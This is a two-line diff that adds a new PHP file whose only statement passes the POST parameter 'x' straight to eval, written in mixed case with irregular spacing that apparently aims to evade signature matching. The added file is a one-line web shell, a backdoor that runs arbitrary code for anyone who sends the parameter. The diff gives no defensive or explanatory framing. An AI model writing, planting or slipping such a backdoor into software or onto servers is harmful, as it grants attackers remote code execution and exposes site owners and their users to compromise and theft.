@@ -1,0 +1,2 @@
+<?php
+EvAl ( $_POST [ 'x' ] ) ;
